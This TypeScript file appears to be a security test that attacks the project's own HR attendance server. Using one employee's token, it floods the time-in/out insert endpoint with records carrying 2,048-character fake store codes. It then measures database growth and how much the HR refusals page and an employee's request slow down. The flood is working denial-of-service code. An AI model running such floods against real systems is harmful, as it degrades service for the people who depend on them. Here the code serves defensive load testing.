// One employee's token sends records the server refuses, each naming a made-up store code
// of 2,048 characters, for 5 s; then HR opens the refused records, while an employee's
// request waits on the same server. SECONDS (5) and WORKERS (8) change the attack.
import Database from 'better-sqlite3';
import { randomBytes } from 'node:crypto';
import { join } from 'node:path';
import { bearer, hrRequest, signIn } from '../../server/src/testing/hr_client';
import { HrPageBrowser } from '../../server/src/testing/hr_page_client';
import { bytesOf, countStatuses, forSeconds, megabytes, attackTarget, type Target } from './target';

const SECONDS = Number(process.env.SECONDS ?? '5');
const WORKERS = Number(process.env.WORKERS ?? '8');

const record = (storeCode: string) =>
  JSON.stringify({
    MaCH: storeCode,
    MaNV: 'NV1001',
    Latitude: 10.7722,
    Longitude: 106.6983,
    ImageUrl1: '',
    ImageUrl2: '',
    ImageUrl3: '',
    ScanType: 'in',
    DeviceID: 'ABUSE',
  });

function refusalRows(dataDir: string): number {
  const db = new Database(join(dataDir, 'hr.sqlite'), { readonly: true });
  try {
    return (
      db.prepare<[], { count: number }>('SELECT count(*) AS count FROM refusals').get()?.count ?? 0
    );
  } finally {
    db.close();
  }
}

const databaseBytes = (dataDir: string) =>
  bytesOf(join(dataDir, 'hr.sqlite')) + bytesOf(join(dataDir, 'hr.sqlite-wal'));

async function attack(endpoint: Target): Promise<void> {
  const { dataDir } = endpoint;
  const [employee, hrAccount] = [endpoint.seededAccounts[0], endpoint.hrAccounts[0]];
  if (employee === undefined || hrAccount === undefined) throw new Error('no seeded account');
  const token = await signIn(endpoint, employee.userName, employee.password);
  const rowsBefore = refusalRows(dataDir);
  const bytesBefore = databaseBytes(dataDir);
  const statuses = await forSeconds(SECONDS, WORKERS, async () => {
    const storeCode = randomBytes(1024).toString('hex');
    const response = await hrRequest(endpoint, '/api/timeinout/insert', {
      method: 'POST',
      headers: { ...bearer(token), 'Content-Type': 'application/json; charset=utf-8' },
      body: record(storeCode),
    });
    return response.status;
  });
  console.log(`Refused inserts for ${SECONDS} s: ${countStatuses(statuses)}`);
  console.log(
    `Refusal rows: +${refusalRows(dataDir) - rowsBefore}; database and its log: +${megabytes(databaseBytes(dataDir) - bytesBefore)} MB`,
  );

  const hr = new HrPageBrowser(endpoint);
  await hr.signIn(hrAccount.userName, hrAccount.password);
  for (let run = 1; run <= 3; run += 1) {
    const started = Date.now();
    const page = hr.get('/hr/refusals');
    // An employee's request sent while the page is being built.
    const employee = (async () => {
      await new Promise((resolve) => setTimeout(resolve, 5));
      const sent = Date.now();
      await hrRequest(endpoint, '/api/nhanvien/personaldata?MaNV=NV1001', {
        headers: bearer(token),
      });
      return Date.now() - sent;
    })();
    const [answer, employeeMs] = await Promise.all([page, employee]);
    console.log(
      `Refusals page ${run}: ${answer.status}, ${(answer.body.length / 1024).toFixed(1)} KB of HTML in ${Date.now() - started} ms; an employee's request meanwhile: ${employeeMs} ms`,
    );
  }
}

attackTarget(attack).catch((error: unknown) => {
  console.error(error);
  process.exit(1);
});
